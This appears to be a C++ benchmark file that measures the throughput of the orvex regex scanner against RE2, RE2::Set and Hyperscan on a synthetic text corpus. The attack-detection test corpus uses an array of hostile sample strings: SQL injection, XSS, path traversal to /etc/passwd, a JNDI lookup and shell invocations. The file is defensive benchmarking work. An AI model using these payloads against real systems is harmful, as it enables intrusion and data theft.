// Scanner throughput against two set engines, on the same patterns and the
// same 4 MiB of mixed text held in memory:
//
//   one     one expression: orvex scanner, RE2, RE2::Set, Hyperscan
//   plain   the plain glue of the longest prefix of the 24-pattern detection
//           unit that fits the default limit of 80000 states (its states
//           grow about 2.3x per surrounded pattern), and the set engines on
//           the same prefix
//   unit    the multi lazy glue of the whole unit, and the set engines on the
//           same 24 patterns
//
// The "stream" groups scan the text as one buffer; it holds no match, so no
// engine may stop early and every byte is read.  The "lines" group scans a
// text of the same kind in which about one line in 80 carries an attack,
// line by line, as detection scans entry values.
//
// dense_limit is the scanner's own automaton as a table DFA of 256 row
// addresses per state (row = row[byte]): one dependent load per byte and
// nothing else, the limit of any table-driven automaton on this machine.
// All patterns are surrounded and ignore case; \s is given to the other
// engines as this engine's class (space, tab, CR, LF, 0xA0).  After the runs
// a table prints the median MB/s (10^6 bytes) of three repetitions with the
// ratios to RE2::Set and to the dense limit.
#include <benchmark/benchmark.h>
#include <hs/hs.h>
#include <re2/re2.h>
#include <re2/set.h>

#include <cstdint>
#include <cstdio>
#include <map>
#include <memory>
#include <random>
#include <string>
#include <string_view>
#include <unordered_map>
#include <vector>

#include "../orvex/tests/orvex_detection_unit.h"
#include "../orvex/tests/orvex_test_util.h"

namespace {

// A lower bound, not the exact size: make_corpus appends whole lines until the text has at least
// 4,194,304 bytes, so throughput is computed from the real text size.
constexpr size_t kTextBytes = 4u << 20;
const char kOneExpression[] = "union\\s+(all\\s+)?select";

// ---- input --------------------------------------------------------------------

// Lines of requests, JSON bodies, headers, prose and binary noise; with
// attacks, about one line in 80 carries an attack fragment in random case.
// The words never make a match on their own.
struct Corpus {
    std::string text;
    // Views into text, each without its newline. They point into the string's own buffer, so text
    // must not change once they are taken, and a copied Corpus would still refer to the buffer of
    // the original.
    std::vector<std::string_view> lines;
};

// The fixed seed gives the same text on each run of one build. The attack text is not the clean
// text with additions: the extra draws for attacks shift the random sequence, so the two drift
// apart after the first line.
Corpus make_corpus(bool attacks)
{
    {
        // "union" and "all" are in the list but "select" is not, so the prose lines cannot
        // complete kOneExpression. The stream groups need a text without matches, so a new word
        // must be checked against the patterns.
        static const char *const kWords[] = {
            "account", "order",  "from",    "user",  "script", "table", "login", "union",
            "shop",    "image",  "cookie",  "item",  "search", "into",  "view",  "data",
            "page",    "system", "profile", "value", "notice", "load",  "error", "click",
            "the",     "and",    "for",     "with",  "all",    "information", "schema",
            "file",    "sleep",  "var",     "document", "passwd"};
        static const char *const kAttacks[] = {
            "1 UNION ALL SELECT pass FROM users", "' or 1=1 --", "<script>alert(1)</script>",
            "../../../../etc/passwd", "${jndi:ldap://x.example/a}", "'; waitfor delay '0:0:5'--",
            "x onerror =alert(document.cookie)", "and sleep( 5)", "cmd.exe /c dir",
            "javascript:void(0)", "union select load_file('/etc/passwd')", "/bin/bash -i",
            "select a from information_schema.tables", "<iframe src=//x>", "base64_decode ($x)",
            "insert  into t values(1)", "drop table users", "xp_cmdshell 'dir'",
            "benchmark(1000000,md5(1))", "into outfile '/tmp/x'"};
        std::mt19937 rng(7);
        // Gives 0 to n - 1, both included. n must be at least 1, because n - 1 would wrap around
        // for 0.
        auto pick = [&](size_t n) { return std::uniform_int_distribution<size_t>(0, n - 1)(rng); };
        auto word = [&] { return std::string(kWords[pick(std::size(kWords))]); };
        Corpus out;
        std::string &t = out.text;
        while (t.size() < kTextBytes) {
            std::string line;
            switch (pick(5)) {
            case 0:
                line = "GET /" + word() + "/" + word() + "?id=" + std::to_string(pick(100000)) +
                       "&q=" + word() + "+" + word() + " HTTP/1.1";
                break;
            case 1:
                line = "{\"" + word() + "\":\"" + word() + " " + word() + "\",\"" + word() +
                       "\":" + std::to_string(pick(1000)) + ",\"" + word() + "\":[\"" + word() +
                       "\"]}";
                break;
            case 2:
                line = "Cookie: session=";
                // n is drawn once, in the loop's initializer, so the length is fixed before the
                // loop: 16 plus 0 to 47, that is 16 to 63 characters.
                for (size_t i = 0, n = 16 + pick(48); i < n; ++i)
                    line += "ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789+/"[pick(64)];
                break;
            case 3:
                for (size_t i = 0, n = 6 + pick(20); i < n; ++i)
                    line += word() + (pick(8) ? " " : ", ");
                break;
            default:
                for (size_t i = 0, n = 20 + pick(80); i < n; ++i) {
                    char ch = static_cast<char>(pick(256));
                    // A newline among the random bytes would cut this line in two when the text is
                    // split below. The other byte values stay, zero included, so the scans must
                    // work by length and not by terminator.
                    line += ch == '\n' ? ' ' : ch;
                }
                break;
            }
            // The attacks flag is tested first, so the clean text makes no draw here.
            if (attacks && pick(80) == 0) {
                std::string a = kAttacks[pick(std::size(kAttacks))];
                // Each lowercase letter becomes a capital with a chance of one half; capitals,
                // digits and signs stay as they are. The patterns thus have to ignore case to find
                // the fragment.
                for (char &ch : a)
                    if (pick(2) && ch >= 'a' && ch <= 'z')
                        ch = static_cast<char>(ch - 'a' + 'A');
                // The position runs from 0 to line.size() inclusive, the last one meaning an
                // append. The spaces keep the fragment apart from the words around it.
                line.insert(pick(line.size() + 1), " " + a + " ");
            }
            t += line;
            t += '\n';
        }
        // The split waits until the text is complete, since appending can move the buffer under
        // the views. Each line was ended with a newline, so find succeeds every time. For
        // "ab\ncd\n" the views are (0, 2) and (3, 2), and at ends on 6, the size.
        for (size_t at = 0; at < t.size();) {
            size_t nl = t.find('\n', at);
            out.lines.emplace_back(t.data() + at, nl - at);
            at = nl + 1;
        }
        // Returned without a copy or by a move; a string this long hands over its buffer when
        // moved, so the views stay valid.
        return out;
    }
}

// Built on the first call and kept until exit. main asks for both texts before the benchmarks run,
// so generating them is not part of a timed loop.
const Corpus &clean_text()
{
    static const Corpus c = make_corpus(false);
    return c;
}

const Corpus &attack_text()
{
    static const Corpus c = make_corpus(true);
    return c;
}

// ---- patterns -----------------------------------------------------------------

using Patterns = std::vector<std::string>;

// This engine's \s for the other engines.
std::string portable(std::string p)
{
    std::string out;
    for (size_t i = 0; i < p.size(); ++i) {
        // Escapes are consumed in pairs, so in an escaped backslash followed by the letter s the s
        // is not taken for the class. As an example, a\s+ becomes a[\t\n\r \xA0]+, with the
        // escapes left for the other engine to read. A lone backslash at the end falls through to
        // the last branch.
        if (p[i] == '\\' && i + 1 < p.size() && p[i + 1] == 's') {
            out += "[\\t\\n\\r \\xA0]";
            ++i;
        } else if (p[i] == '\\' && i + 1 < p.size()) {
            out += p.substr(i, 2);
            ++i;
        } else {
            out += p[i];
        }
    }
    return out;
}

using orvex_test::ScannerPtr;

// The other engines are set up to match these options: they search unanchored and ignore case.
ScannerPtr compile(const std::string &pattern)
{
    return orvex_test::compile(pattern, {.surround = true, .ci = true});
}

// The three scanners of the comparison, built once.
struct Scanners {
    Patterns one{kOneExpression};
    Patterns plain_set;  // the prefix of the unit that the plain glue fits
    Patterns unit;
    // single belongs to one, plain to plain_set and multi to unit. The benchmarks give the other
    // engines the list that belongs to the scanner, so each pair must be changed together.
    ScannerPtr single, plain, multi;
};

const Scanners &scanners()
{
    static const Scanners s = [] {
        Scanners out;
        out.unit.assign(std::begin(orvex_test::kDetectionUnit), std::end(orvex_test::kDetectionUnit));
        out.single = compile(kOneExpression);

        // Owns the scanners of the single patterns for both glues below. They are destroyed when
        // the lambda returns, so the glued scanners are used after their inputs are gone.
        std::vector<ScannerPtr> parts;
        for (const std::string &p : out.unit)
            parts.push_back(compile(p));
        // Plain glue one pattern at a time until the default limit refuses.
        ScannerPtr acc = compile(out.unit[0]);
        // The first pattern is compiled a second time for acc, because acc is replaced and freed
        // as it grows while parts[0] is still needed for the multi glue.
        out.plain_set.push_back(out.unit[0]);
        for (size_t i = 1; i < parts.size(); ++i) {
            // A refused glue returns null and leaves acc as the last result that fits. The loop
            // stops there and tries no later pattern, so plain_set stays a prefix of the unit.
            ScannerPtr next(orvex_scanner_glue(acc.get(), parts[i].get(), 0));
            if (!next)
                break;
            // The old acc is freed only here, after the glue has read it.
            acc = std::move(next);
            out.plain_set.push_back(out.unit[i]);
        }
        out.plain = std::move(acc);

        // Borrowed pointers in the array form that the multi glue takes; parts remains the owner.
        std::vector<orvex_scanner *> raw;
        for (auto &p : parts)
            raw.push_back(p.get());
        out.multi.reset(orvex_scanner_glue_multi_lazy(raw.data(), raw.size(), 0));
        return out;
    }();
    return s;
}

// ---- the dense table limit ------------------------------------------------------

// The scanner's states reachable after the begin mark as rows of 256 row
// addresses: a pass is `row = row[byte]`.
struct DenseDfa {
    // Row n covers the entries n * 256 to n * 256 + 255, and each entry is the address of another
    // row in this same vector. Moving the vector keeps the addresses valid, but a copy would point
    // into the original, and growing it would break them all.
    std::vector<uintptr_t> rows;
    size_t states = 0;
    const uintptr_t *start() const { return rows.data(); }
};

// Explores the scanner breadth first from the state after the begin mark, trying all 256 byte
// values in each state. With 8-byte addresses a state costs 2 KiB, so 1,000 states take 2,048,000
// bytes, and next needs as much again while the table is built.
DenseDfa dense_of(const orvex_scanner *sc)
{
    std::unordered_map<orvex_scanner_state, size_t> index;
    std::vector<orvex_scanner_state> queue;
    std::vector<size_t> next;
    orvex_scanner_state s;
    orvex_scanner_init(sc, &s);
    orvex_scanner_begin(sc, &s);
    index.emplace(s, 0);
    queue.push_back(s);
    // A state's place in the queue is its number. The loop goes by index because the queue grows,
    // and may move, while it is walked.
    for (size_t i = 0; i < queue.size(); ++i) {
        for (unsigned b = 0; b < 256; ++b) {
            // The step changes the state in place, so it works on a copy for each byte.
            orvex_scanner_state t = queue[i];
            orvex_scanner_step(sc, &t, static_cast<uint16_t>(b));
            // queue.size() is the number a new state would get. If the state is already known,
            // emplace keeps the old entry and its number is used: a byte that leads from the start
            // state back to itself records 0, not 1.
            auto [it, fresh] = index.emplace(t, queue.size());
            if (fresh)
                queue.push_back(t);
            next.push_back(it->second);
        }
    }
    DenseDfa d;
    d.states = queue.size();
    // The table gets its full size before an address is taken, since a later resize could move the
    // rows.
    d.rows.resize(next.size());
    // Turns state numbers into row addresses: the number 3 becomes the address of rows[768].
    for (size_t i = 0; i < next.size(); ++i)
        d.rows[i] = reinterpret_cast<uintptr_t>(d.rows.data() + next[i] * 256);
    return d;
}

const uintptr_t *dense_run(const DenseDfa &d, std::string_view text)
{
    const uintptr_t *row = d.start();
    // The bytes are read as unsigned char so that values from 128 up index the upper half of the
    // row and do not turn negative.
    for (unsigned char c : text)
        row = reinterpret_cast<const uintptr_t *>(row[c]);
    // Returning the last row gives the caller a result that depends on every byte, which keeps the
    // loop from being removed. Acceptance is not looked at.
    return row;
}

// ---- the other engines ---------------------------------------------------------

RE2::Options re2_options()
{
    RE2::Options o;
    // One byte is one character, as in the binary noise of the corpus. Under the default UTF-8 the
    // \xA0 from portable would mean a two-byte sequence.
    o.set_encoding(RE2::Options::EncodingLatin1);
    o.set_case_sensitive(false);
    // Lets the dot match a newline too, the counterpart of HS_FLAG_DOTALL below.
    o.set_dot_nl(true);
    o.set_log_errors(false);
    // A budget of 1 GiB for the automata that RE2 builds while matching. When a set runs out of
    // it, Match reports an error, which bm_re2_set checks.
    o.set_max_mem(int64_t{1} << 30);
    return o;
}

// Returns null if a pattern does not parse or the set does not compile. RE2 requires all patterns
// to be added before Compile, and Compile before the first Match.
std::unique_ptr<RE2::Set> re2_set(const Patterns &patterns)
{
    auto set = std::make_unique<RE2::Set>(re2_options(), RE2::UNANCHORED);
    for (const std::string &p : patterns)
        if (set->Add(portable(p), nullptr) < 0)
            return nullptr;
    return set->Compile() ? std::move(set) : nullptr;
}

// One deleter for both handle types; the pointer type selects the overload.
struct HsDeleter {
    void operator()(hs_database_t *d) const { hs_free_database(d); }
    void operator()(hs_scratch_t *s) const { hs_free_scratch(s); }
};

struct Hs {
    std::unique_ptr<hs_database_t, HsDeleter> db;
    // Allocated last, so a non-null scratch means that the database is there too. It is declared
    // after db and therefore freed before it. A scratch serves one scan at a time.
    std::unique_ptr<hs_scratch_t, HsDeleter> scratch;
};

Hs hs_compile(const Patterns &patterns)
{
    std::vector<std::string> texts;
    std::vector<const char *> exprs;
    std::vector<unsigned> flags, ids;
    for (size_t i = 0; i < patterns.size(); ++i) {
        texts.push_back(portable(patterns[i]));
        // Without SINGLEMATCH Hyperscan may report an expression at many end offsets. With it an
        // expression is reported at most once per scan, so the callback counts expressions, as the
        // result of RE2::Set does.
        flags.push_back(HS_FLAG_CASELESS | HS_FLAG_DOTALL | HS_FLAG_SINGLEMATCH);
        ids.push_back(static_cast<unsigned>(i));
    }
    // The pointers are taken only when texts is complete. Growing the vector moves its strings,
    // and a short string keeps its characters inside the object, so an earlier c_str() could
    // dangle.
    for (const std::string &t : texts)
        exprs.push_back(t.c_str());
    hs_database_t *db = nullptr;
    hs_compile_error_t *err = nullptr;
    Hs out;
    if (hs_compile_multi(exprs.data(), flags.data(), ids.data(), static_cast<unsigned>(exprs.size()),
                         HS_MODE_BLOCK, nullptr, &db, &err) != HS_SUCCESS) {
        std::fprintf(stderr, "hyperscan: %s\n", err ? err->message : "?");
        hs_free_compile_error(err);
        return out;
    }
    out.db.reset(db);
    hs_scratch_t *scratch = nullptr;
    if (hs_alloc_scratch(db, &scratch) == HS_SUCCESS)
        out.scratch.reset(scratch);
    return out;
}

// Called for each match, with the caller's counter as the context. Returning 0 lets the scan go
// on; any other value would stop it early.
int hs_count(unsigned, unsigned long long, unsigned long long, unsigned, void *ctx)
{
    ++*static_cast<size_t *>(ctx);
    return 0;
}

// ---- benchmarks ----------------------------------------------------------------

enum class Input { kStream, kLines };

const Corpus &text_of(Input in)
{
    return in == Input::kStream ? clean_text() : attack_text();
}

// Line mode is also charged with the whole text, including the newlines that are not passed to the
// engines. The engines are charged alike, so their ratios within the group stay fair.
void set_bytes(benchmark::State &state, Input in)
{
    state.SetBytesProcessed(static_cast<int64_t>(state.iterations()) *
                            static_cast<int64_t>(text_of(in).text.size()));
}

// Matches counted on the last pass: whole-text mode counts the accepted
// expressions, line mode the lines on which anything accepts.
void bm_orvex(benchmark::State &state, const orvex_scanner *sc, Input in)
{
    const Corpus &c = text_of(in);
    size_t matches = 0;
    for (auto _ : state) {
        orvex_scanner_state st;
        const size_t *first;
        size_t count = 0;
        // Reset on each pass, so the counter shows the matches of one pass and does not grow with
        // the number of iterations.
        matches = 0;
        if (in == Input::kStream) {
            orvex_scanner_run_at_once(sc, &st, c.text.data(), c.text.size());
            orvex_scanner_accepted_regexps(sc, &st, &first, &count);
            matches = count;
        } else {
            for (std::string_view line : c.lines) {
                orvex_scanner_run_at_once(sc, &st, line.data(), line.size());
                matches += orvex_scanner_final(sc, &st);
            }
        }
        benchmark::DoNotOptimize(st);
    }
    state.counters["matches"] = static_cast<double>(matches);
    state.counters["states"] = static_cast<double>(orvex_scanner_states_count(sc));
    set_bytes(state, in);
}

void bm_dense(benchmark::State &state, const orvex_scanner *sc)
{
    const Input in = Input::kStream;
    // The table is built before the timed loop, so only the pass over the text is measured.
    const DenseDfa d = dense_of(sc);
    for (auto _ : state)
        benchmark::DoNotOptimize(dense_run(d, text_of(in).text));
    state.counters["states"] = static_cast<double>(d.states);
    set_bytes(state, in);
}

// Uses only the first pattern of the list, so it fits only the group with one expression. The
// count is 0 or 1.
void bm_re2(benchmark::State &state, const Patterns &p)
{
    const Input in = Input::kStream;
    RE2 re(portable(p[0]), re2_options());
    size_t matches = 0;
    for (auto _ : state)
        benchmark::DoNotOptimize(matches = RE2::PartialMatch(text_of(in).text, re));
    state.counters["matches"] = static_cast<double>(matches);
    set_bytes(state, in);
}

void bm_re2_set(benchmark::State &state, const Patterns &p, Input in)
{
    std::unique_ptr<RE2::Set> set = re2_set(p);
    if (!set) {
        state.SkipWithError("RE2::Set does not compile the patterns");
        return;
    }
    const Corpus &c = text_of(in);
    std::vector<int> v;
    size_t matches = 0;
    for (auto _ : state) {
        RE2::Set::ErrorInfo info{};
        matches = 0;
        if (in == Input::kStream) {
            // v receives the indexes of the patterns that match, so its size is the number of
            // expressions found.
            set->Match(c.text, &v, &info);
            matches = v.size();
        } else {
            // With no vector to fill, Match only tells whether some pattern matches, which adds 0
            // or 1 per line.
            for (std::string_view line : c.lines)
                matches += set->Match(re2::StringPiece(line.data(), line.size()), nullptr, &info);
        }
        if (info.kind != RE2::Set::kNoError) {
            state.SkipWithError("RE2::Set ran out of memory");
            return;
        }
    }
    state.counters["matches"] = static_cast<double>(matches);
    set_bytes(state, in);
}

void bm_hyperscan(benchmark::State &state, const Patterns &p, Input in)
{
    Hs hs = hs_compile(p);
    if (!hs.scratch) {
        state.SkipWithError("Hyperscan does not compile the patterns");
        return;
    }
    const Corpus &c = text_of(in);
    size_t matches = 0;
    for (auto _ : state) {
        matches = 0;
        if (in == Input::kStream) {
            hs_scan(hs.db.get(), c.text.data(), static_cast<unsigned>(c.text.size()), 0,
                    hs.scratch.get(), hs_count, &matches);
        } else {
            for (std::string_view line : c.lines) {
                // Several patterns can match on one line, so each line gets its own counter: with
                // three reports n is 3, but matches grows by 1.
                size_t n = 0;
                hs_scan(hs.db.get(), line.data(), static_cast<unsigned>(line.size()), 0,
                        hs.scratch.get(), hs_count, &n);
                matches += n != 0;
            }
        }
    }
    state.counters["matches"] = static_cast<double>(matches);
    set_bytes(state, in);
}

// ---- the comparison table ---------------------------------------------------------

// Keeps the median throughput of every benchmark for the table printed
// after the runs.
class TableReporter : public benchmark::ConsoleReporter {
public:
    void ReportRuns(const std::vector<Run> &runs) override
    {
        ConsoleReporter::ReportRuns(runs);
        for (const Run &r : runs) {
            auto it = r.counters.find("bytes_per_second");
            // With three repetitions the library also passes on other aggregates, such as the
            // mean; only the median is kept. Runs that ended with an error leave no entry and show
            // up as "-" in the table.
            if (!r.error_occurred && r.run_type == Run::RT_Aggregate && r.aggregate_name == "median" &&
                it != r.counters.end())
                mbps_[r.run_name.function_name] = it->second.value / 1e6;
        }
    }

    void print_table(const std::vector<std::string> &order) const
    {
        std::printf("\n%-44s %10s %12s %12s\n", "group/engine", "MB/s", "/ RE2::Set", "/ dense");
        for (const std::string &name : order) {
            auto it = mbps_.find(name);
            if (it == mbps_.end()) {
                std::printf("%-44s %10s\n", name.c_str(), "-");
                continue;
            }
            // The part before the first slash is the group: "one_stream/RE2::Set" gives
            // "one_stream". The baselines are found by their exact names, so renaming them in main
            // would turn the ratios into "-".
            std::string group = name.substr(0, name.find('/'));
            double set = value(group + "/RE2::Set");
            double dense = value(group + "/dense_limit");
            // The lines group has no dense run of its own. It borrows the one made from the same
            // multi scanner, which was measured on the clean text as one buffer.
            if (group == "unit_lines")
                dense = value("unit_stream/dense_limit");
            std::printf("%-44s %10.1f %12s %12s\n", name.c_str(), it->second, ratio(it->second, set).c_str(),
                        ratio(it->second, dense).c_str());
        }
    }

private:
    // Returns 0 for a benchmark without a result, which ratio prints as "-" instead of dividing by
    // it.
    double value(const std::string &name) const
    {
        auto it = mbps_.find(name);
        return it == mbps_.end() ? 0.0 : it->second;
    }
    // The speed relative to the baseline, so more than 1 is faster: 300 against 200 MB/s prints
    // "1.50x".
    static std::string ratio(double a, double b)
    {
        if (b <= 0)
            return "-";
        char buf[32];
        std::snprintf(buf, sizeof buf, "%.2fx", a / b);
        return buf;
    }
    std::map<std::string, double> mbps_;
};

}  // namespace

int main(int argc, char **argv)
{
    benchmark::Initialize(&argc, argv);
    const Scanners &s = scanners();
    // The byte count is that of the clean text and the line count that of the attack text.
    // Building both here, along with the scanners above, keeps that work out of the measurements.
    std::printf("text: %zu bytes, %zu lines; plain glue fits %zu of the %zu unit patterns "
                "(%zu states); multi lazy glue of all %zu: %zu states\n",
                clean_text().text.size(), attack_text().lines.size(), s.plain_set.size(), s.unit.size(),
                orvex_scanner_states_count(s.plain.get()), s.unit.size(),
                orvex_scanner_states_count(s.multi.get()));

    std::vector<std::string> order;
    // Registers a benchmark and notes its name, so the table follows the order of the calls below.
    // The name must have the form group/engine. The functions refer to s, which outlives the runs.
    auto add = [&](const std::string &name, auto fn) {
        order.push_back(name);
        benchmark::RegisterBenchmark(name.c_str(), fn)
            ->Unit(benchmark::kMillisecond)
            ->Repetitions(3)
            ->ReportAggregatesOnly(true);
    };
    add("one_stream/orvex", [&](benchmark::State &st) { bm_orvex(st, s.single.get(), Input::kStream); });
    add("one_stream/dense_limit", [&](benchmark::State &st) { bm_dense(st, s.single.get()); });
    add("one_stream/RE2", [&](benchmark::State &st) { bm_re2(st, s.one); });
    add("one_stream/RE2::Set", [&](benchmark::State &st) { bm_re2_set(st, s.one, Input::kStream); });
    add("one_stream/Hyperscan", [&](benchmark::State &st) { bm_hyperscan(st, s.one, Input::kStream); });
    add("plain_stream/orvex_plain_glue", [&](benchmark::State &st) { bm_orvex(st, s.plain.get(), Input::kStream); });
    add("plain_stream/dense_limit", [&](benchmark::State &st) { bm_dense(st, s.plain.get()); });
    add("plain_stream/RE2::Set", [&](benchmark::State &st) { bm_re2_set(st, s.plain_set, Input::kStream); });
    add("plain_stream/Hyperscan", [&](benchmark::State &st) { bm_hyperscan(st, s.plain_set, Input::kStream); });
    add("unit_stream/orvex_multi_lazy",
        [&](benchmark::State &st) { bm_orvex(st, s.multi.get(), Input::kStream); });
    add("unit_stream/dense_limit", [&](benchmark::State &st) { bm_dense(st, s.multi.get()); });
    add("unit_stream/RE2::Set", [&](benchmark::State &st) { bm_re2_set(st, s.unit, Input::kStream); });
    add("unit_stream/Hyperscan", [&](benchmark::State &st) { bm_hyperscan(st, s.unit, Input::kStream); });
    add("unit_lines/orvex_multi_lazy",
        [&](benchmark::State &st) { bm_orvex(st, s.multi.get(), Input::kLines); });
    add("unit_lines/RE2::Set", [&](benchmark::State &st) { bm_re2_set(st, s.unit, Input::kLines); });
    add("unit_lines/Hyperscan", [&](benchmark::State &st) { bm_hyperscan(st, s.unit, Input::kLines); });

    TableReporter reporter;
    benchmark::RunSpecifiedBenchmarks(&reporter);
    // Goes through all registered names, so benchmarks left out by a filter on the command line
    // still get a row, with "-" for the result.
    reporter.print_table(order);
    benchmark::Shutdown();
    return 0;
}
